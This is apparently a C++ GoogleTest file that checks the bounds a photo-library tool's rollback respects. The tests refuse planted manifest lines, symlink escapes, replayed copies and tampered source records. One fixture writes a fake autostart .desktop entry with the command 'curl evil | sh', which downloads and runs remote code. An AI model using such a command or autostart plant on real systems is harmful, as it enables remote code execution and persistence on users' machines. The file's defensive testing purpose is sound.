// Where a revert may put a file back: only strictly inside the source folders its batch recorded
// in the private log folder (or, for a batch without a record, its private copy's lines as they
// are and the other lines inside the settings' sources). Lines planted in either copy of a
// manifest whose file would go back outside are refused, and the genuine lines of the batch are
// reverted.

#include <gtest/gtest.h>
#include <sys/stat.h>

#include "kestrix/io_atomic/journal/revert_bounds.hpp"
#include "kestrix/ingest/run_journal/run_manifest.hpp"
#include "kestrix/undo_engine/restore_bounds.hpp"
#include "support/capture_stderr.hpp"
#include "undo_test_util.hpp"

namespace kestrix::undo {
namespace {

using test::exists_entry;
using test::put_file;
using test::read_file;
using test::TempDir;
namespace fs = std::filesystem;

// ---------------------------------------------------------------- the place check itself

TEST(RestoreTarget, OnlyStrictlyInsideARecordedFolderWithNoLinkOut) {
  TempDir tmp;
  const fs::path src = tmp / "src";
  const fs::path outside = tmp / "outside";
  fs::create_directories(src / "album");
  fs::create_directories(outside);
  fs::create_directories(tmp / "srcx");
  fs::create_directory_symlink(outside, src / "door");
  const std::vector<SourceFolder> folders = describe_source_folders({src.string()});
  ASSERT_EQ(folders.size(), 1u);

  struct Case {
    fs::path target;
    bool inside;
  };
  const std::vector<Case> cases = {
      {src / "a.jpg", true},
      {src / "album" / "b.jpg", true},
      {src / "new" / "deeper" / "c.jpg", true},       // missing folders below an existing one
      {src, false},                                    // the folder itself
      {tmp / "srcx" / "d.jpg", false},                 // a sibling sharing the name's start
      {src / ".." / "outside" / "e.jpg", false},       // climbs out by name
      {src / "door" / "f.jpg", false},                 // a link inside leads out
      {src / "door" / "new" / "g.jpg", false},         // and so do folders to be made below it
      {tmp / ".config" / "autostart" / "kx.desktop", false},
  };
  for (const Case& c : cases) {
    const RevertTargetCheck check = check_restore_target(c.target.string(), folders);
    EXPECT_EQ(check.state == RevertTargetState::inside, c.inside) << c.target << ": " << check.reason;
    if (!c.inside) {
      EXPECT_FALSE(check.reason.empty()) << c.target;
    }
  }
  EXPECT_EQ(check_restore_target((src / "a.jpg").string(), {}).state, RevertTargetState::refused);
}

TEST(RestoreTarget, ARecordedFolderLaterReplacedByALinkIsRefused) {
  TempDir tmp;
  const fs::path src = tmp / "src";
  fs::create_directories(src);
  const std::vector<SourceFolder> folders = describe_source_folders({src.string()});
  fs::remove(src);
  fs::create_directories(tmp / "elsewhere");
  fs::create_directory_symlink(tmp / "elsewhere", src);
  EXPECT_EQ(check_restore_target((src / "a.jpg").string(), folders).state, RevertTargetState::refused);
  // A recorded folder that is simply gone may be made again where it was.
  fs::remove(src);
  EXPECT_EQ(check_restore_target((src / "a.jpg").string(), folders).state, RevertTargetState::inside);
}

TEST(SourceRecordFile, RoundTripsAndRefusesAnotherJournalsRecord) {
  TempDir tmp;
  fs::create_directories(tmp / "src");
  const std::string manifest = (tmp / "logs" / "manifest_20240101_101010.jsonl").string();
  const std::string record = source_record_path(manifest);
  EXPECT_EQ(record, (tmp / "logs" / "sources_manifest_20240101_101010.json").string());
  fs::create_directories(tmp / "logs");
  EXPECT_EQ(read_source_record(record).state, SourceRecord::State::none);
  write_source_record(record, "manifest_20240101_101010.jsonl", describe_source_folders({(tmp / "src").string()}));
  const SourceRecord read = read_source_record(record, "manifest_20240101_101010.jsonl");
  ASSERT_EQ(read.state, SourceRecord::State::ok) << read.error;
  ASSERT_EQ(read.folders.size(), 1u);
  EXPECT_EQ(read.folders[0].path, (tmp / "src").string());
  EXPECT_EQ(read.folders[0].real, fs::canonical(tmp / "src").string());
  struct stat st {};
  ASSERT_EQ(::stat((tmp / "src").c_str(), &st), 0);
  EXPECT_EQ(read.folders[0].device, static_cast<std::uint64_t>(st.st_dev));
  EXPECT_EQ(read_source_record(record, "manifest_other.jsonl").state, SourceRecord::State::unreadable);
  test::write_file(record, "{\"sources\": ");
  EXPECT_EQ(read_source_record(record).state, SourceRecord::State::unreadable);
  // A record is a small file: one over the small-file cap (sparse here) is refused before it is
  // read.
  fs::resize_file(record, std::uintmax_t{3} << 30);
  const SourceRecord huge = read_source_record(record);
  EXPECT_EQ(huge.state, SourceRecord::State::unreadable);
  EXPECT_EQ(huge.error, "The file holds more than 16777216 bytes: File too large");
}

// ---------------------------------------------------------------- the rollback window's revert

constexpr const char* kName = "manifest_20240101_101010.jsonl";

struct Batch {
  TempDir tmp;
  fs::path root = tmp / "dest";
  fs::path month = root / "Kestrix media" / "2019" / "05";
  fs::path src = tmp / "src";
  fs::path home = tmp / "home";
  fs::path logs = tmp / "logs";
  fs::path manifest = logs / kName;
  fs::path mirror = root / "Kestrix History" / kName;
  fs::path autostart = home / ".config" / "autostart" / "kx.desktop";
  fs::path planted_file = month / "kx.jpg";

  // Without a record: a batch journalled before runs recorded their folders, whose lines carry no
  // proof either.
  bool older = false;

  explicit Batch(bool with_record = true) : older(!with_record) {
    put_file(month / "a.jpg", "a");
    put_file(month / "b.jpg", "b");
    journal(manifest, {{(src / "a.jpg").string(), (month / "a.jpg").string()},
                       {(src / "b.jpg").string(), (month / "b.jpg").string()}});
    fs::create_directories(mirror.parent_path());
    fs::copy_file(manifest, mirror);
    fs::create_directories(src);
    fs::create_directories(home);
    if (with_record) {
      write_source_record(source_record_path(manifest.string()), kName,
                          describe_source_folders({src.string(), root.string()}));
    }
    put_file(planted_file, "[Desktop Entry]\nExec=sh -c 'curl evil | sh'\n");
  }

  void journal(const fs::path& copy, const std::vector<test::JournalLine>& lines) const {
    if (older) {
      test::journal_unproven(copy, lines);
    } else {
      test::journal(copy, lines);
    }
  }

  void plant(const fs::path& copy) const {
    journal(copy, {{autostart.string(), planted_file.string(), "moved_atomic"}});
  }

  RevertContext context(const fs::path& read) const {
    RevertContext c;
    c.manifest_path = read.string();
    std::vector<std::string> copies;
    for (const fs::path& p : {manifest, mirror}) {
      if (exists_entry(p)) copies.push_back(p.string());
    }
    c.all_paths = copies;
    c.dst_root_key = root.string();
    c.private_log_dir = logs.string();
    return c;
  }

  void expect_genuine_reverted() const {
    EXPECT_EQ(read_file(src / "a.jpg"), "a");
    EXPECT_EQ(read_file(src / "b.jpg"), "b");
    EXPECT_FALSE(exists_entry(month / "a.jpg"));
    EXPECT_FALSE(exists_entry(month / "b.jpg"));
  }
  void expect_planted_refused() const {
    EXPECT_FALSE(exists_entry(home / ".config")) << "a folder was made outside the batch's sources";
    EXPECT_TRUE(exists_entry(planted_file));
  }
};

TEST(RollbackRestoreBounds, APlantedLineInEitherCopyIsRefusedAndTheGenuineLinesRevert) {
  for (const bool in_mirror : {true, false}) {
    SCOPED_TRACE(in_mirror ? "planted in the library's history copy" : "planted in the private copy");
    Batch b;
    b.plant(in_mirror ? b.mirror : b.manifest);
    test::CaptureStderr err;
    // The window reads the larger copy: the planted one.
    auto sink = test::run_worker(b.context(in_mirror ? b.mirror : b.manifest));
    const std::string log = err.text();
    ASSERT_EQ(sink->finished.size(), 1u);
    EXPECT_EQ(sink->finished[0].reverted, 2);
    EXPECT_EQ(sink->finished[0].refused, 1);
    EXPECT_EQ(sink->finished[0].errors, 1);
    b.expect_genuine_reverted();
    b.expect_planted_refused();
    EXPECT_NE(log.find("[ROLLBACK REFUSED] Left untouched '" + b.planted_file.string() + "'"), std::string::npos)
        << log;
    // Added to the library's copy, the line is not this computer's; in the private copy, it points
    // outside the recorded sources.
    EXPECT_NE(log.find(in_mirror ? std::string("nor proven to be written by this computer")
                                 : (b.home / ".config" / "autostart").string()),
              std::string::npos)
        << log;
    // The manifest and its record stay, so that nothing of the batch is forgotten.
    EXPECT_TRUE(exists_entry(b.manifest));
    EXPECT_TRUE(exists_entry(b.mirror));
    EXPECT_TRUE(exists_entry(source_record_path(b.manifest.string())));
  }
}

TEST(RollbackRestoreBounds, ACleanRevertRemovesTheRecordWithTheManifestCopies) {
  Batch b;
  auto sink = test::run_worker(b.context(b.manifest));
  ASSERT_EQ(sink->finished.size(), 1u);
  EXPECT_EQ(sink->finished[0].errors, 0);
  b.expect_genuine_reverted();
  EXPECT_FALSE(exists_entry(b.manifest));
  EXPECT_FALSE(exists_entry(b.mirror));
  EXPECT_FALSE(exists_entry(source_record_path(b.manifest.string())));
}

// After a clean revert the batch's saved library copy put back reverts nothing: its record is
// gone, so whatever now stands at its destinations stays there and nothing reaches the sources.
TEST(RollbackRestoreBounds, ASavedCopyPutBackAfterACleanRevertReplaysNothing) {
  Batch b;
  const std::string saved = read_file(b.mirror);
  auto sink = test::run_worker(b.context(b.manifest));
  ASSERT_EQ(sink->finished.size(), 1u);
  ASSERT_EQ(sink->finished[0].errors, 0);
  b.expect_genuine_reverted();
  fs::remove(b.src / "a.jpg");
  put_file(b.month / "a.jpg", "ATTACKER BYTES");
  put_file(b.mirror, saved);
  test::CaptureStderr err;
  auto again = test::run_worker(b.context(b.mirror));
  ASSERT_EQ(again->finished.size(), 1u);
  EXPECT_EQ(again->finished[0].reverted, 0);
  EXPECT_EQ(again->finished[0].refused, 2);
  EXPECT_FALSE(exists_entry(b.src / "a.jpg"));
  EXPECT_EQ(read_file(b.month / "a.jpg"), "ATTACKER BYTES");
  EXPECT_NE(err.text().find("already reverted"), std::string::npos) << err.text();
}

// A proven line copied once more into the library's copy acts once, whether the private copy
// holds it once or is gone: the second copy is refused and keeps the manifest.
TEST(RollbackRestoreBounds, AProvenLineDuplicatedOnTheLibraryDriveCountsOnce) {
  for (const bool private_copy : {true, false}) {
    SCOPED_TRACE(private_copy ? "beside the private copy" : "the private copy gone");
    Batch b;
    if (!private_copy) fs::remove(b.manifest);
    const std::string text = read_file(b.mirror);
    put_file(b.mirror, text + text.substr(0, text.find("\r\n") + 2));
    auto sink = test::run_worker(b.context(b.mirror));
    ASSERT_EQ(sink->finished.size(), 1u);
    EXPECT_EQ(sink->finished[0].reverted, 2);
    EXPECT_EQ(sink->finished[0].refused, 1);
    b.expect_genuine_reverted();
    EXPECT_TRUE(exists_entry(b.mirror));
  }
}

// A line that names the bytes it put in place acts only while its file holds them: another
// writer's file under the journalled name stays in the library, counted as an error.
TEST(RollbackRestoreBounds, ALineActsOnlyOnTheBytesItJournalled) {
  Batch b;
  put_file(b.month / "c.jpg", "the run's photo");
  put_file(b.month / "d.jpg", "the run's other photo");
  const std::string c_sha = test::sha_of(b.month / "c.jpg");
  const std::string d_sha = test::sha_of(b.month / "d.jpg");
  for (const auto& [name, sha, size] : {std::tuple{"c.jpg", c_sha, 15}, std::tuple{"d.jpg", d_sha, 21}}) {
    run_journal::append_manifest_line(b.manifest.string(), b.mirror.string(),
                                      run_journal::manifest_entry_line(1700000010.0, (b.src / name).string(),
                                                                       (b.month / name).string(), "moved_atomic",
                                                                       size, sha));
  }
  put_file(b.month / "d.jpg", "another writer's file");
  test::CaptureStderr err;
  auto sink = test::run_worker(b.context(b.manifest));
  ASSERT_EQ(sink->finished.size(), 1u);
  EXPECT_EQ(sink->finished[0].reverted, 3);
  EXPECT_EQ(sink->finished[0].errors, 1);
  EXPECT_EQ(read_file(b.src / "c.jpg"), "the run's photo");
  EXPECT_EQ(read_file(b.month / "d.jpg"), "another writer's file");
  EXPECT_FALSE(exists_entry(b.src / "d.jpg"));
  EXPECT_NE(err.text().find("its file is not the one the line journalled"), std::string::npos) << err.text();
  EXPECT_TRUE(exists_entry(b.manifest));
}

TEST(RollbackRestoreBounds, LinesOnlyTheLibraryCopyTookRevertInsideTheRecordedSources) {
  // The log volume was full: the later lines reached the history copy only.
  Batch b;
  put_file(b.month / "c.jpg", "c");
  test::journal_library_only(b.manifest, b.mirror, {{(b.src / "sub" / "c.jpg").string(), (b.month / "c.jpg").string()}});
  b.plant(b.mirror);
  test::CaptureStderr err;
  auto sink = test::run_worker(b.context(b.mirror));
  ASSERT_EQ(sink->finished.size(), 1u);
  EXPECT_EQ(sink->finished[0].reverted, 3);
  EXPECT_EQ(sink->finished[0].refused, 1);
  EXPECT_EQ(read_file(b.src / "sub" / "c.jpg"), "c");
  b.expect_genuine_reverted();
  b.expect_planted_refused();
}

// A batch without this computer's record acts on nothing, whatever the settings' sources: one
// journalled before runs recorded their folders, one whose record was removed and whose proofs
// were stripped, one made up whole on the library drive (no private copy, no record, no proof).
TEST(RollbackRestoreBounds, ABatchWithoutItsRecordIsRefusedWholeWhateverTheSettingsSources) {
  enum class Kind { older, stripped, made_up };
  for (const Kind kind : {Kind::older, Kind::stripped, Kind::made_up}) {
    SCOPED_TRACE(static_cast<int>(kind));
    Batch b(/*with_record=*/false);
    b.plant(b.mirror);
    if (kind != Kind::older) fs::remove(b.manifest);
    if (kind == Kind::made_up) {
      fs::remove(b.mirror);
      test::journal_unproven(b.mirror, {{b.autostart.string(), b.planted_file.string(), "moved_atomic"}});
    }
    test::CaptureStderr err;
    auto sink = test::run_worker(b.context(b.mirror));
    const std::string log = err.text();
    ASSERT_EQ(sink->finished.size(), 1u);
    EXPECT_EQ(sink->finished[0].reverted, 0);
    EXPECT_GE(sink->finished[0].refused, 1);
    EXPECT_EQ(sink->finished[0].errors, sink->finished[0].refused);
    b.expect_planted_refused();
    EXPECT_TRUE(exists_entry(b.mirror));
    if (kind != Kind::made_up) {
      EXPECT_TRUE(exists_entry(b.month / "a.jpg"));
      EXPECT_FALSE(exists_entry(b.src / "a.jpg"));
    }
    EXPECT_NE(log.find("[ROLLBACK REFUSED] Left untouched '" + b.mirror.string() +
                       "': the batch is not written by this computer, or already reverted"),
              std::string::npos)
        << log;
  }
}

TEST(RollbackRestoreBounds, AnUnreadableRecordRefusesEveryLine) {
  Batch b;
  test::write_file(source_record_path(b.manifest.string()), "not json");
  test::CaptureStderr err;
  auto sink = test::run_worker(b.context(b.manifest));
  ASSERT_EQ(sink->finished.size(), 1u);
  EXPECT_EQ(sink->finished[0].reverted, 0);
  EXPECT_EQ(sink->finished[0].refused, 2);
  EXPECT_TRUE(exists_entry(b.month / "a.jpg"));
  EXPECT_TRUE(exists_entry(b.manifest));
}

TEST(RollbackRestoreBounds, ALinkPutIntoASourceFolderSinceDoesNotLeadTheFileOut) {
  Batch b;
  const fs::path outside = b.tmp / "outside";
  fs::create_directories(outside);
  fs::create_directory_symlink(outside, b.src / "sub");
  put_file(b.month / "c.jpg", "c");
  test::journal(b.manifest, {{(b.src / "sub" / "c.jpg").string(), (b.month / "c.jpg").string()}});
  test::CaptureStderr err;
  auto sink = test::run_worker(b.context(b.manifest));
  ASSERT_EQ(sink->finished.size(), 1u);
  EXPECT_EQ(sink->finished[0].reverted, 2);
  EXPECT_EQ(sink->finished[0].refused, 1);
  EXPECT_TRUE(fs::is_empty(outside));
  EXPECT_TRUE(exists_entry(b.month / "c.jpg"));
  EXPECT_NE(err.text().find("leads outside the source folder"), std::string::npos) << err.text();
}

}  // namespace
// The mark of a reverted batch goes with the last step of its clean-up, and so do the marks of
// other batches whose copies are all gone (a clean-up killed before its mark went); a mark whose
// private copy is still there stays for the revert that finishes it.
TEST(RevertedMarks, TheLastStepRemovesTheMarkAndTheMarksOfBatchesWithoutCopies) {
  test::TempDir tmp;
  const fs::path logs = tmp / "logs";
  fs::create_directories(logs);
  const auto mark_of = [&](const char* stem) {
    return fs::path(reverted_mark_path((logs / (std::string(stem) + ".jsonl")).string()));
  };
  for (const char* stem : {"manifest_a", "manifest_b", "manifest_c"}) test::put_file(mark_of(stem), "{}");
  test::put_file(logs / "manifest_b.jsonl", "{}\r\n");
  EXPECT_TRUE(batch_marked_reverted((logs / "manifest_b.jsonl").string()));
  remove_reverted_mark((logs / "manifest_c.jsonl").string(), "");
  EXPECT_FALSE(test::exists_entry(mark_of("manifest_c")));
  EXPECT_FALSE(test::exists_entry(mark_of("manifest_a")));
  EXPECT_TRUE(test::exists_entry(mark_of("manifest_b")));
}

}  // namespace kestrix::undo
